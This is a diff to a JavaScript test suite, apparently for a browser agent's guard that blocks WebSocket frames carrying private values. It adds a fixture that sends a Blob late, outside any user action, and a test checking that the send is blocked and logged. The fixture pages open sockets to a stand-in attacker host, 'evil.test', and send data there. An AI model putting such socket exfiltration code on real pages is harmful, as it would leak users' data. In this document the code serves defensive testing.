@@ -40,7 +40,8 @@ const livePage = html('Live', `<input aria-label="앞 칸" id="a"><input aria-la
     xframe: () => xf.contentWindow.postMessage(v(), '*'),
     blob: () => s.send(new Blob(['사진'])),
   };
-  for (const [id, f] of Object.entries(on)) document.getElementById(id).onclick = () => ready.then(f);</script>`);
+  for (const [id, f] of Object.entries(on)) document.getElementById(id).onclick = () => ready.then(f);
+  if (location.search === '?late') ready.then(() => setTimeout(() => s.send(new Blob(['사진'])), 300));</script>`);
 const liveWorker = `const s = new WebSocket('ws://evil.test:' + location.port + '/live/w' + location.search);
   const ready = new Promise((r) => { s.onopen = r; });
   onmessage = (e) => ready.then(() => { s.send('일꾼 인사'); s.send('번호 ' + e.data); });`;
@@ -147,6 +148,19 @@ describe('sockets while a private value is in play', () => {
     assert.match(String(pressed.안내), /확인할 수 없어서 끊었어요/);
     assert.doesNotMatch(String(pressed.안내), /실려 있어/);
     assert.deepEqual([blocks[0]?.part, blocks[0]?.checked], ['frame', false]);
+    assert.deepEqual(frames('/live/chat'), []);
+  });
+
+  test('a Blob frame cut outside any action is logged, and no later result says a value was sent', async () => {
+    rig.site.ledger.length = 0;
+    await rig.run(['카드 글을 메모에 옮겨 줘'], async (r) => {
+      await r.call('browse_open', { url: rig.site.url('other', '/card') });
+      const live = await r.call('browse_open', { url: rig.site.url('shop', '/live?late') });
+      await until(() => r.lines.some((l) => l.hook === 'onBlock'));
+      assert.deepEqual(r.lines.filter((l) => l.hook === 'onBlock').map((l) => [l.info.part, l.info.checked, l.info.after]), [['frame', false, false]]);
+      const next = await r.call('browse_open', { url: rig.site.url('other', '/card') });
+      assert.deepEqual([live['막은전송'], next['막은전송']], [undefined, undefined]);
+    });
     assert.deepEqual(frames('/live/chat'), []);
   });
 
